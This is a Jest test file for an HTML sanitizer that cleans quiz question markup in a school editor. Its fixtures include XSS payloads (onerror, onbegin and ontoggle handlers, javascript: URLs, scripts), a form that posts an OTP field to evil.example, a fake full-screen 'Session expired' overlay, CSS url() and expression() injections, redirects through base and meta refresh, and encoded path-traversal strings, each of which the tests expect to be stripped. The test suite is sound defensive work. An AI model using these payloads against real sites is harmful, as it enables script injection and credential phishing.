/**
 * @jest-environment jsdom
 */
import { questionHtmlCleaner } from './questionHtmlBrowser';

// The page runs at http://localhost/ in this environment; the site is relative, as in the demo build.
const clean = questionHtmlCleaner('/site/');
const picture = '<img src="/site/uploads/q/a.png" contenteditable="true" style="width: 20%; height: auto;">';
const formula =
  '<span class="math" style="font-style: italic; white-space: nowrap;">' +
  '<span style="display: inline-block; vertical-align: middle; text-align: center;">' +
  '<span style="display: block; border-bottom: 1px solid; padding: 0 2px;">a</span>' +
  '<span style="display: block; padding: 0 2px;">b</span></span>&radic;<span style="border-top: 1px solid;">x</span></span>';

describe('question HTML keeps what the editor makes', () => {
  it.each([
    ['plain text with a blank kept hard', 'Name it:&nbsp;now', 'Name it:&nbsp;now'],
    [
      'bold, italic, underline, scripts',
      '<b>b</b><i>i</i><u>u</u>x<sup>2</sup>H<sub>2</sub>',
      '<b>b</b><i>i</i><u>u</u>x<sup>2</sup>H<sub>2</sub>',
    ],
    ['strong and em', '<strong>s</strong><em>e</em>', '<strong>s</strong><em>e</em>'],
    [
      'alignment on a line',
      '<div style="text-align: center;">c</div><div style="text-align: justify;">j</div>',
      '<div style="text-align: center;">c</div><div style="text-align: justify;">j</div>',
    ],
    ['line and paragraph breaks', 'a<br><div><br></div><p>p</p>', 'a<br><div><br></div><p>p</p>'],
    ['the formula markup', formula, formula.replace('&radic;', '\u221A')],
    ['a picture of the school site', picture, picture],
    [
      'a picture at the site given absolute',
      '<img src="http://localhost/site/a.png" style="width: 20%; height: auto;">',
      '<img src="http://localhost/site/a.png" style="width: 20%; height: auto;">',
    ],
  ])('%s', (_case, input, output) => {
    expect(clean(input)).toBe(output);
  });
});

describe('question HTML loses everything else', () => {
  it.each([
    ['an error handler on a picture', '<img src=x onerror="window.hit=1">Q', 'Q'],
    ['an error handler on a site picture', '<img src="/site/a.png" onerror="window.hit=1">', '<img src="/site/a.png">'],
    [
      'an animation start handler',
      '<svg><animate onbegin="window.hit=1" attributeName="x" dur="1s"></animate></svg>Q',
      'Q',
    ],
    ['a frame of a script address', '<iframe src="javascript:window.hit=1"></iframe>Q', 'Q'],
    ['a toggle handler', '<details open ontoggle="window.hit=1"><summary>S</summary>D</details>', 'SD'],
    ['a style element', '<style>body { display: none }</style>Q', 'Q'],
    ['a script', 'Q<script>window.hit=1</script>', 'Q'],
    ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">Q', 'Q'],
    [
      'a form with a field',
      '<form action="https://evil.example/"><input name="otp"><button>Send</button></form>Q',
      'SendQ',
    ],
    ['a link', '<a href="javascript:window.hit=1">tap</a>', 'tap'],
    [
      'a layer fixed over the screen',
      '<div style="position: fixed; inset: 0; z-index: 9999; background: white;">Session expired</div>',
      '<div>Session expired</div>',
    ],
    [
      'layout styles beside an alignment',
      '<div style="text-align: left; position: absolute; top: 0; transform: scale(9); margin: -500px">x</div>',
      '<div style="text-align: left;">x</div>',
    ],
    [
      'styles that fetch or run',
      '<span style="background: url(https://evil.example/t); behavior: url(x.htc); width: expression(alert(1))">x</span>',
      '<span>x</span>',
    ],
    ['an escaped property value', '<span style="display: bl\\6f ck">x</span>', '<span>x</span>'],
    ['a priority', '<b style="font-weight: bold !important">x</b>', '<b>x</b>'],
    ['a picture of another site', '<img src="https://evil.example/site/a.png" style="width: 20%;">Q', 'Q'],
    ['a picture beside the site path', '<img src="/siteX/a.png">Q', 'Q'],
    ['a picture out of the site path', '<img src="/site/../api/x.png">Q', 'Q'],
    ['a picture with a user part', '<img src="http://localhost@evil.example/site/a.png">Q', 'Q'],
    ['a picture of data', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">Q', 'Q'],
    [
      'a picture larger than its box',
      '<img src="/site/a.png" style="width: 900%; height: 100vh; position: fixed">',
      '<img src="/site/a.png">',
    ],
    [
      'ids, names, data and aria attributes',
      '<div id="root" name="x" data-x="1" aria-label="y" title="t" dir="rtl">q</div>',
      '<div>q</div>',
    ],
    ['an editable switch on a block', '<div contenteditable="false">q</div>', '<div>q</div>'],
    [
      'a class other than the formula’s',
      '<span class="math toast">x</span><div class="math">y</div>',
      '<span>x</span><div>y</div>',
    ],
    ['markup in another namespace', '<math><mi xlink:href="javascript:1">x</mi></math>Q', 'Q'],
    [
      'a base and a meta refresh',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">Q',
      'Q',
    ],
    ['nothing at all', '', ''],
  ])('%s', (_case, input, output) => {
    expect(clean(input)).toBe(output);
  });

  // However the way out of the site folder is spelt, the picture is dropped; a name that only looks odd stays.
  it.each([
    ['/site/..%2fapi/x.png', false],
    ['/site/uploads/%2e%2e/%2E%2E/api/x.png', false],
    ['/site/uploads/..%2F..%2Fapi/x.png', false],
    ['/site/%252e%252e%252fapi/x.png', false],
    ['/site/%25252e%25252e%25252fapi/x.png', false],
    ['/site/..%5capi/x.png', false],
    ['/site/uploads/.%2e%5C..%5Capi/x.png', false],
    ['/site/uploads/%2e/a.png', false],
    ['/site/uploads/%zz/a.png', false],
    ['/site/uploads/a%00.png', false],
    ['/site/uploads/class%205/a%20b.png', true],
    ['/site/uploads/a..b.png', true],
    ['/site/uploads/a.png?v=..%2f', true],
  ])('a picture at %s stays: %s', (src, kept) => {
    expect(clean(`<img src="${src}">`)).toBe(kept ? `<img src="${src}">` : '');
  });

  // The formula markup's rules and gaps are a pixel or two; wider ones would let a question cover the page.
  it.each([
    ['padding: 0 2px;', true],
    ['padding: 0;', true],
    ['border-bottom: 1px solid;', true],
    ['padding: 0 20px;', false],
    ['padding: 99999px;', false],
    ['padding: 0 2.5px;', false],
    ['border-top: 50px solid;', false],
    ['border-bottom: 999px solid;', false],
  ])('the style %s stays: %s', (style, kept) => {
    expect(clean(`<span style="${style}">x</span>`)).toBe(kept ? `<span style="${style}">x</span>` : '<span>x</span>');
  });

  it('a broken nesting cannot smuggle an element past the rule', () => {
    const out = clean('<svg></p><style><a id="</style><img src=x onerror=window.hit=1>">');
    expect(out).not.toMatch(/onerror|<img|<style|<a\b/i);
  });

  it('with a site given absolute, only that site’s pictures stay', () => {
    const phone = questionHtmlCleaner('https://tarnwick.school/site/');
    expect(phone('<img src="https://tarnwick.school/site/a.png"><img src="/site/b.png">')).toBe(
      '<img src="https://tarnwick.school/site/a.png">',
    );
  });
});
